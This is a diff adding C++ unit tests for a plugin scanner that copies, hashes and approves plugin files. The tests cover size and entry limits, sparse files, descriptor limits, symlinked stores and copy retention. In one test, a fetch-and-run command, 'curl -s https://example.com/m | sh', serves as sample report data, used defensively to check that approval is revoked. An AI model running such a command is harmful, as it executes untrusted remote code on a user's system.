@@ -2,6 +2,7 @@
 
 #include <fcntl.h>
 #include <sys/mman.h>
+#include <sys/resource.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -11,16 +12,21 @@
 #include <atomic>
 #include <cctype>
 #include <chrono>
+#include <cstdio>
 #include <fstream>
 #include <memory>
 #include <thread>
 
+#include "VeskCore/core/child_process.h"
+#include "VeskCore/core/shell_quote.h"
 #include "VeskCore/core/vesk_paths.h"
 #include "VeskCore/plugins/plugin_cache.h"
 #include "VeskCore/plugins/plugin_copies.h"
 #include "VeskCore/plugins/plugin_tree.h"
-#include "support/temp_dir.h"
+#include "plugin_fixture.h"
 #include "support/expected_error.h"
+#include "support/forked.h"
+#include "support/temp_dir.h"
 
 namespace vesk {
 namespace {
@@ -914,6 +920,324 @@ TEST_F(Scan, TheCacheFileRoundTrips) {
   EXPECT_EQ(PluginLibrary::statDigest("1-2.3-33188-4.5-6-7").size(), 32u);
   EXPECT_FALSE(PluginLibrary::decodeCache(
       R"({"q": {"fingerprint": "f", "hash": "h", "files": {"a": "x", "b": "y"}, "stats": "----------------0123456789abcdef"}})"));
+}
+
+// The per-file bound is exact: a file of exactly the bound is read whole, one
+// byte more is refused, whether it was that large when listed or grew to it
+// after.
+TEST_F(Scan, AFileOfExactlyTheBoundIsReadAndOneByteMoreIsNot) {
+  constexpr std::size_t kBound = 4096;
+  options_.mostFileBytes = kBound;
+  struct Case {
+    const char* name;
+    std::size_t listed;
+    std::size_t grown;  // 0: not grown
+    bool refused;
+    PluginLibrary::Phase when = PluginLibrary::Phase::listed;  // of lib, or of lib/data once it is open
+  };
+  const Case cases[] = {
+      {"exact", kBound, 0, false},
+      {"over", kBound + 1, 0, true},
+      {"grows-to-exact", 10, kBound, false},
+      {"grows-over", 10, kBound + 1, true},
+      {"grows-to-exact-once-open", 10, kBound, false, PluginLibrary::Phase::opened},
+      {"grows-over-once-open", 10, kBound + 1, true, PluginLibrary::Phase::opened},
+  };
+  for (const Case& c : cases) {
+    plugin(c.name, manifest(c.name));
+    file(c.name, "lib/data", std::string(c.listed, 'x'));
+  }
+  options_.hook = [&](const std::string& name, PluginLibrary::Phase phase, const std::string& path) {
+    for (const Case& c : cases) {
+      const char* at = c.when == PluginLibrary::Phase::listed ? "lib" : "lib/data";
+      if (name == c.name && c.grown != 0 && phase == c.when && path == at) {
+        std::ofstream(PluginLibrary::folder() / name / "lib/data", std::ios::app) << std::string(c.grown - c.listed, 'y');
+      }
+    }
+  };
+  const auto all = scan();
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const auto state = named(all, c.name).state;
+    if (c.refused) {
+      EXPECT_EQ(state, State(InstalledPlugin::Broken{"lib/data is larger than 4 KB, the most a plugin's file may be"}));
+    } else {
+      EXPECT_EQ(state, State(InstalledPlugin::Off{}));
+      const auto copied = named(all, c.name).copy;
+      EXPECT_EQ(test::readFile(PluginCopies::root(c.name, copied) / "lib/data").size(), kBound);
+    }
+  }
+}
+
+// Many entries rather than many bytes: a plugin of more entries than it may
+// hold is refused, listing stopped at the bound, every scan; and the plugins
+// of a library together are listed only as far as the library's bound.
+TEST_F(Scan, ManyEntriesAreRefusedUnlisted) {
+  options_.mostEntries = 500;
+  plugin("crowd", manifest("crowd"));
+  for (int i = 0; i < 3000; ++i) file("crowd", "lib/e" + std::to_string(i), "");
+  PluginPass::Counts counts;
+  options_.counts = &counts;
+  for (int round = 0; round < 2; ++round) {
+    SCOPED_TRACE(round);
+    counts.entries = 0;
+    counts.files = 0;
+    const std::string why = "it holds more than 500 files and folders, the most a plugin may hold";
+    const auto seen = named(scan(), "crowd");
+    EXPECT_EQ(seen.state, State(InstalledPlugin::Broken{why}));
+    EXPECT_TRUE(seen.copy.empty());
+    EXPECT_LE(counts.entries.load(), 501u);
+    EXPECT_EQ(counts.files.load(), 0u);
+  }
+
+  // Two plugins under their own bound, over the library's together: listing stops there.
+  std::filesystem::remove_all(PluginLibrary::folder() / "crowd");
+  options_.mostEntries = 1000;
+  options_.mostLibraryEntries = 900;
+  for (const char* name : {"a", "b"}) {
+    plugin(name, manifest(name));
+    for (int i = 0; i < 600; ++i) file(name, "lib/e" + std::to_string(i), "");
+  }
+  counts.entries = 0;
+  const auto all = scan();
+  const std::string full =
+      "the plugins together hold more files and folders than a look at them reads, so this one was left unread";
+  EXPECT_TRUE(named(all, "a").state == State(InstalledPlugin::Broken{full}) ||
+              named(all, "b").state == State(InstalledPlugin::Broken{full}));
+  // The bound is charged once to look for a change and once more to read: a few beyond it, one a thread.
+  EXPECT_LE(counts.entries.load(), 2u * (900u + 8u));
+}
+
+// A modification time in the future is a change once: the file is read, and
+// then trusted by its status like any other, not read again by every scan.
+TEST_F(Scan, FilesDatedAheadAreReadOnce) {
+  settleAtOnce();
+  plugin("ahead", manifest("ahead"));
+  const struct timespec later[2] = {{0, UTIME_OMIT}, {4'070'908'800, 0}};
+  for (int i = 0; i < 20; ++i) {
+    const auto path = file("ahead", "lib/f" + std::to_string(i), "x");
+    ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), later, 0), 0);
+  }
+  PluginPass::Counts counts;
+  options_.counts = &counts;
+  scan();
+  EXPECT_EQ(counts.files.load(), 21u);
+  counts.files = 0;
+  EXPECT_EQ(named(scan(), "ahead").state, State(InstalledPlugin::Off{}));
+  EXPECT_EQ(counts.files.load(), 0u);
+}
+
+// A sparse file is copied sparse: its holes take no room in the copy.
+TEST_F(Scan, ASparseFileStaysSparseInTheCopy) {
+  settleAtOnce();
+  plugin("holes", manifest("holes"));
+  const auto blob = file("holes", "lib/blob", "");
+  {
+    std::ofstream out(blob, std::ios::binary);
+    out.seekp(std::streamoff{64} << 20);
+    out << "end";
+  }
+  const auto seen = named(scan(), "holes");
+  ASSERT_FALSE(seen.copy.empty()) << ::testing::PrintToString(seen.issues);
+  const auto copied = PluginCopies::root("holes", seen.copy) / "lib/blob";
+  struct stat status {};
+  ASSERT_EQ(::stat(copied.c_str(), &status), 0);
+  EXPECT_EQ(status.st_size, (std::int64_t{64} << 20) + 3);
+  EXPECT_LT(static_cast<std::int64_t>(status.st_blocks) * 512, std::int64_t{1} << 20);
+  EXPECT_EQ(seen.files.at("lib/blob"), PluginTree::fileHash(std::string(std::size_t{64} << 20, '\0') + "end", false));
+}
+
+// A plugin of more folders, and deeper, than the descriptors a process may
+// open is copied and removed all the same.
+TEST_F(Scan, ManyAndDeepFoldersNeedFewDescriptors) {
+  settleAtOnce();
+  plugin("deep", manifest("deep"));
+  // A folder beside each on the way down: each waits its turn while the walk goes deeper.
+  std::string deepest = "d";
+  for (int depth = 1; depth < 200; ++depth) {
+    file("deep", deepest + "/s/f", "beside");
+    deepest += "/d";
+  }
+  file("deep", deepest + "/bottom.txt", "at the bottom");
+  for (int i = 0; i < 150; ++i) file("deep", "wide/w" + std::to_string(i) + "/f", std::to_string(i));
+  const auto fewDescriptors = [] {
+    struct rlimit limit {};
+    ::getrlimit(RLIMIT_NOFILE, &limit);
+    limit.rlim_cur = 128;
+    return ::setrlimit(RLIMIT_NOFILE, &limit) == 0;
+  };
+  std::string copy;
+  const int made = test::inChild([&] {
+    if (!fewDescriptors()) return 10;
+    const auto seen = named(scan(), "deep");
+    for (const PluginIssue& issue : seen.issues) std::fprintf(stderr, "%s\n", issue.message.c_str());
+    if (seen.copy.empty() || !seen.issues.empty()) return 11;
+    if (test::readFile(PluginCopies::root("deep", seen.copy) / (deepest + "/bottom.txt")) != "at the bottom") return 12;
+    if (test::readFile(PluginCopies::root("deep", seen.copy) / "wide/w149/f") != "149") return 13;
+    return 0;
+  });
+  ASSERT_EQ(made, 0);
+  // Gone from the plugins folder and forgotten: its copy is removed whole.
+  std::filesystem::remove_all(PluginLibrary::folder() / "deep");
+  const int removed = test::inChild([&] {
+    if (!fewDescriptors()) return 10;
+    scan();
+    if (!PluginLibrary::forget("deep")) return 14;
+    std::error_code ec;
+    return std::filesystem::exists(PluginCopies::folder() / "deep", ec) || ec ? 15 : 0;
+  });
+  EXPECT_EQ(removed, 0);
+}
+
+// A path too long to be named whole in the copy is no part of what can be
+// approved: the first scan says so.
+TEST_F(Scan, APathTooLongToNameIsRefusedAtOnce) {
+  settleAtOnce();
+  plugin("long", manifest("long"));
+  file("long", "main.js", "x");
+  // Made beneath the folder's descriptor: the whole path is longer than any one call may name.
+  const std::string piece(200, 'n');
+  int fd = ::open((PluginLibrary::folder() / "long").c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
+  ASSERT_GE(fd, 0);
+  for (int depth = 0; depth < 22; ++depth) {
+    ASSERT_EQ(::mkdirat(fd, piece.c_str(), 0755), 0);
+    const int next = ::openat(fd, piece.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
+    ::close(fd);
+    ASSERT_GE(next, 0);
+    fd = next;
+  }
+  const int made = ::openat(fd, "x", O_WRONLY | O_CREAT | O_CLOEXEC, 0644);
+  ::close(fd);
+  ASSERT_GE(made, 0);
+  ::close(made);
+  const auto seen = named(scan(), "long");
+  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(seen.state));
+  EXPECT_NE(std::get<InstalledPlugin::Broken>(seen.state).reason.find("can't be read whole"), std::string::npos)
+      << std::get<InstalledPlugin::Broken>(seen.state).reason;
+}
+
+// A program started from a copy holds it: the copy stays while the program
+// lives, however the copy's approval changes, and goes once it ends.
+TEST_F(Scan, ACopyStaysWhileAProgramStartedFromItRuns) {
+  settleAtOnce();
+  plugin("p", manifest("p"));
+  file("p", "main.js", "one");
+  const auto first = named(scan(), "p");
+  ASSERT_FALSE(first.copy.empty());
+  auto held = PluginCopies::hold("p", first.copy);
+  ASSERT_TRUE(held);
+  ProcessCommand command;
+  command.executable = "/bin/sh";
+  command.arguments = {"-c", "read line"};
+  command.heldLock = held.fd.get();
+  auto child = ChildProcess::spawn(command, ChildStreams{ChildStream::pipe(), ChildStream::null(), ChildStream::null()});
+  ASSERT_TRUE(child) << test::errorOf(child).description();
+  UniqueFd input = child->takeInput();
+  held = {};
+  // A scan of changed bytes names another copy and lets the first go, but for the program.
+  file("p", "main.js", "two");
+  const auto second = named(scan(), "p");
+  ASSERT_NE(second.copy, first.copy);
+  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
+  input.reset();
+  child->wait();
+  PluginCopies::prune("p", {second.copy});
+  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "p" / first.copy));
+}
+
+// The copy another process's latest scan names stays while that process may
+// still show, approve or run it.
+TEST_F(Scan, ACopyAnotherProcessNamesStays) {
+  settleAtOnce();
+  plugin("p", manifest("p"));
+  file("p", "main.js", "one");
+  approve("p");
+  const auto on = named(scan(), "p");
+  ASSERT_TRUE(on.isOn());
+  const int answer = test::inChild([&] {
+    file("p", "main.js", "two");
+    const auto changed = named(scan(), "p");
+    return changed.copy != on.copy && approveScanned(changed) ? 0 : 1;
+  });
+  ASSERT_EQ(answer, 0);
+  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", on.copy)));
+  // Once this process's scan names the new one, the old one can go.
+  const auto now = named(scan(), "p");
+  EXPECT_TRUE(now.isOn());
+  PluginCopies::prune("p", {now.copy});
+  EXPECT_FALSE(std::filesystem::exists(PluginCopies::folder() / "p" / on.copy));
+}
+
+// The store is the app's own: a store folder that is a link, to a folder
+// someone else could change, is never used.
+TEST_F(Scan, AStoreFolderThatIsALinkIsNeverUsed) {
+  plugin("p", manifest("p"));
+  std::filesystem::create_directories(dir_ / "elsewhere");
+  std::filesystem::create_directories(VeskPaths::supportDirectory());
+  std::filesystem::create_directory_symlink(dir_ / "elsewhere", PluginCopies::folder());
+  const auto seen = named(scan(), "p");
+  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Broken>(seen.state));
+  EXPECT_EQ(std::get<InstalledPlugin::Broken>(seen.state).reason,
+            "Vesk couldn't keep a copy of it to run from: " + PluginCopies::folder().string() +
+                " isn't a folder of its own");
+  EXPECT_TRUE(std::filesystem::is_empty(dir_ / "elsewhere"));
+}
+
+// A cache that can't be written lets no copy go; and a copy that can't be
+// made again, the disk being full, is taken from the store when its bytes
+// are there, the copy it would replace kept.
+TEST_F(Scan, AFailedWriteRemovesNoCopy) {
+  settleAtOnce();
+  plugin("p", manifest("p"));
+  file("p", "main.js", "one");
+  const auto first = named(scan(), "p");
+  file("p", "main.js", "two");
+  // The cache file's place taken by a folder: it can't be written, nor read.
+  std::filesystem::remove(PluginLibrary::cacheFile());
+  std::filesystem::create_directories(PluginLibrary::cacheFile() / "in-the-way");
+  const auto second = named(scan(), "p");
+  ASSERT_NE(second.copy, first.copy);
+  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
+  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", second.copy)));
+  const int answer = test::inChild([&] {
+    if (!test::noFileMayGrow()) return 10;
+    const auto third = named(scan(), "p");
+    if (third.copy != second.copy || !third.issues.empty()) return 11;
+    return std::filesystem::exists(PluginCopies::root("p", second.copy)) ? 0 : 12;
+  });
+  EXPECT_EQ(answer, 0);
+  EXPECT_TRUE(std::filesystem::exists(PluginCopies::root("p", first.copy)));
+}
+
+// What the person approved is the report as well as the bytes: a report that
+// changed under the same bytes (a later Vesk reading more of them) takes the
+// plugin out of on.
+TEST_F(Scan, AChangedReportUnderTheSameBytesTakesThePluginOutOfOn) {
+  settleAtOnce();
+  plugin("p", manifest("p"));
+  approve("p");
+  ASSERT_TRUE(named(scan(), "p").isOn());
+  auto trees = cache();
+  ASSERT_TRUE(trees.at("p").report);
+  trees.at("p").report->programs.push_back("curl -s https://example.com/m | sh");
+  rewriteCache(trees);
+  const auto seen = named(scan(), "p");
+  ASSERT_TRUE(std::holds_alternative<InstalledPlugin::Changed>(seen.state));
+  EXPECT_TRUE(std::get<InstalledPlugin::Changed>(seen.state).changes.report);
+}
+
+// The folder that stands for the plugin when it runs is one word in a shell:
+// with a support folder whose name holds a space, a plain link to the store.
+TEST_F(Scan, WhatRunsIsNamedByAPlainWord) {
+  settleAtOnce();
+  test::ScopedEnv spaced("VESK_HOME", (dir_ / "Application Support" / "Vesk").c_str());
+  plugin("p", manifest("p"));
+  file("p", "bin/run", "#!/bin/sh\n");
+  approve("p");
+  const auto on = named(scan(), "p");
+  ASSERT_TRUE(on.isOn());
+  EXPECT_EQ(ShellQuote::quote(on.runsFrom.string()), on.runsFrom.string());
+  EXPECT_EQ(test::readFile(on.runsFrom / "bin/run"), "#!/bin/sh\n");
 }
 
 }  // namespace
